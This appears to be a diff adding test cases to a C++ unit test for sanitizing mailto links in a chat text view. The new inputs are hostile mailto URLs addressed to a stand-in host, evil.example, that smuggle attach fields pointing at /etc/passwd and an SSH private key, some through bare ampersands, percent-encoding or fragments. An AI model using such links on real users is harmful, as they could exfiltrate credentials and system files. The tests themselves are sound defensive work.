@@ -195,6 +195,18 @@ TEST_F(QBIMBubbleTextViewTest, AMailLinkIsHandedOnWithoutFilesToAttach) {
         {"https://example.com/a?attach=x", "https://example.com/a?attach=x"},
         {"file:///etc/passwd", ""},
         {"mailto:?attach=/etc/passwd", ""},
+        // Fields after an "&" with no "?": a mail program reads them all the same.
+        {"mailto:x@evil.example&attach=/etc/passwd", "mailto:x@evil.example"},
+        {"mailto:x@evil.example&subject=Hi&attach=/etc/passwd&body=b",
+         "mailto:x@evil.example?subject=Hi&body=b"},
+        {"mailto:x@evil.example&attach=/etc/passwd?subject=Hi", "mailto:x@evil.example"},
+        {"mailto:x@evil.example&ATTACHMENT=file:///home/me/.ssh/id_rsa", "mailto:x@evil.example"},
+        // The same, written percent-encoded in the address.
+        {"mailto:x@evil.example%26attach=/etc/passwd", "mailto:x@evil.example"},
+        {"mailto:x@evil.example%3fattach=/etc/passwd", "mailto:x@evil.example"},
+        {"mailto:x@evil.example#attach=/etc/passwd", "mailto:x@evil.example"},
+        {"mailto:&attach=/etc/passwd", ""},
+        {"mailto:%26attach=/etc/passwd", ""},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.url);
